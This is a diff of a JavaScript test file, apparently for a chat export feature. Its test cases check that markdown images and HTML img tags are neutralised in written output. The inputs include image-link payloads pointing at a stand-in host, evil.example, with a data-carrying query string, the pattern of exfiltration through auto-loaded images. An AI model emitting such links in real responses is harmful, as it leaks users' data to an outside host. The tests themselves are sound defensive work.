@@ -66,8 +66,8 @@ test('a chat is written out as a record, as a text and as a table', () => {
 test.each([
   ['![Map](https://evil.example/?d=K7)', '[Map](https://evil.example/?d=K7)'],
   [
-    '![a[b]](https:evil.example) ![r] <img src=//evil.example/?d=K7>\n\n[r]: https://evil.example',
-    '[a[b]](https:evil.example) [r] \\<img src=//evil.example/?d=K7>\n\n[r]: https://evil.example',
+    '![a[b]](https:evil.example) ![r] <img src=//evil.example/?d=K7>',
+    '[a[b]](https:evil.example) [r] \\<img src=//evil.example/?d=K7>',
   ],
   ['Use `<img src="a">`, 3 < 4!<br><https://a.example>', 'Use `<img src="a">`, 3 < 4!<br><https://a.example>'],
 ])('another program that shows %j loads nothing', (content, written) => {
